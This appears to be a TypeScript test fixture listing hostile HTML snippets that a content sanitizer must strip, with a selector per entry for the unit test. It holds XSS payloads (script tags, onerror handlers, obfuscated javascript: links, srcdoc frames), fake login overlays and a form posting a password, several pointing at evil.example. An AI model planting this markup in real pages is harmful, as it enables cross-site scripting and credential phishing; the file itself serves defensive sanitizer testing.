/**
 * Markup an attacker could put into content (descriptions, messages), each with what must not
 * survive the cleaning. Shared by the cleaner's unit test and the journey that renders them in
 * the browser.
 */
export interface HostileMarkup {
  /**
   * Completes the test title `removes %s`, so it reads as the object of that sentence and should
   * tell one entry from the next in a failure report.
   */
  readonly name: string;
  /**
   * Goes as it stands between two plain paragraphs, and the text of both must still be there
   * afterwards. An entry therefore has to close what it opens: an unclosed style or script tag
   * would swallow the second paragraph while parsing, and the test would fail for a reason that
   * has nothing to do with the cleaner.
   */
  readonly markup: string;
  /** CSS selector of what must be gone from the rendered markup. */
  readonly gone: string;
}

/**
 * A selector names an element where the whole element must go, and an attribute where the element
 * may stay: `a[href]` is met by a link that lost its address but kept its text. In a comma list no
 * part may match. The template entry names the template itself, because a query does not look into
 * a template's content. In the link with `&#x09;` the entity is a tab, and browsers drop tabs and
 * leading spaces when they read an address, so comparing the raw start of the string with
 * `javascript:` would miss it. New entries are picked up by the unit test without further changes
 * there.
 */
export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
  {
    name: 'a form that posts a password elsewhere',
    markup:
      '<form action="http://127.0.0.1:9/leak.json" method="post"><input name="pw" value="geheim"><button>Mitmachen</button></form>',
    gone: 'form, input, button',
  },
  {
    name: 'a button outside a form',
    markup: '<button formaction="https://evil.example">Weiter</button>',
    gone: 'button',
  },
  {
    name: 'a select and a text area',
    markup: '<select><option>a</option></select><textarea>x</textarea>',
    gone: 'select, option, textarea',
  },
  {
    name: 'a layer fixed over the whole app',
    markup:
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sitzung abgelaufen. Bitte Passwort eingeben.</div>',
    gone: '[style]',
  },
  {
    name: 'a layer placed by an app class',
    markup: '<div class="ion-page md hydrated">Anmelden</div>',
    gone: '[class]',
  },
  {
    name: 'an element taking an app id',
    markup: '<p id="main-content">x</p><a name="login">y</a>',
    gone: '[id], [name]',
  },
  {
    name: 'a style sheet',
    markup: '<style>ion-app{display:none}</style><p>Text</p>',
    gone: 'style',
  },
  {
    name: 'a link to a style sheet',
    markup: '<link rel="stylesheet" href="https://evil.example/x.css">',
    gone: 'link',
  },
  { name: 'a base address', markup: '<base href="https://evil.example/">', gone: 'base' },
  {
    name: 'a refresh to elsewhere',
    markup: '<meta http-equiv="refresh" content="0;url=https://evil.example">',
    gone: 'meta',
  },
  { name: 'a script', markup: '<script>window.__pwned = 1</script>', gone: 'script' },
  {
    name: 'an event handler',
    markup: '<img src="https://kino.example/a.jpg" onerror="window.__pwned=1">',
    gone: '[onerror]',
  },
  {
    name: 'a javascript: link',
    markup: '<a href="javascript:window.__pwned=1">Tickets</a>',
    gone: 'a[href]',
  },
  {
    name: 'an obfuscated javascript: link',
    markup: '<a href=" jav&#x09;ascript:window.__pwned=1">x</a>',
    gone: 'a[href]',
  },
  { name: 'a vbscript: link', markup: '<a href="vbscript:msgbox(1)">x</a>', gone: 'a[href]' },
  {
    name: 'a data: link',
    markup: '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    gone: 'a[href]',
  },
  {
    name: 'a link that replaces the app window',
    markup: '<a href="https://evil.example" target="_self">x</a>',
    gone: 'a[target="_self"]',
  },
  {
    name: 'a javascript: frame',
    markup: '<iframe src="javascript:parent.__pwned=1"></iframe>',
    gone: 'iframe',
  },
  {
    name: 'a frame with inline content',
    markup: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
    gone: 'iframe',
  },
  {
    name: 'a frame from any host',
    markup: '<iframe src="https://evil.example/"></iframe>',
    gone: 'iframe',
  },
  {
    name: 'a data: frame',
    markup: '<iframe src="data:text/html,<script>parent.__pwned=1</script>"></iframe>',
    gone: 'iframe',
  },
  {
    name: 'an object and an embed',
    markup: '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
    gone: 'object, embed',
  },
  {
    name: 'a picture over plain http from anywhere',
    markup: '<img src="http://evil.example/track.gif">',
    gone: 'img',
  },
  { name: 'a vbscript: picture', markup: '<img src="vbscript:msgbox(1)">', gone: 'img' },
  {
    name: 'an svg picture written inline',
    markup: '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    gone: 'img',
  },
  {
    name: 'an inline svg',
    markup: '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>',
    gone: 'svg, a[href]',
  },
  {
    name: 'a dialog opened over the app',
    markup: '<dialog open>Bitte anmelden</dialog>',
    gone: 'dialog',
  },
  {
    name: 'a collapsible',
    markup: '<details open><summary>x</summary>y</details>',
    gone: 'details, summary',
  },
  {
    name: 'a video that plays from anywhere',
    markup: '<video src="https://evil.example/v.mp4" autoplay></video>',
    gone: 'video',
  },
  {
    name: 'a template',
    markup: '<template><img src=x onerror=alert(1)></template>',
    gone: 'template',
  },
];
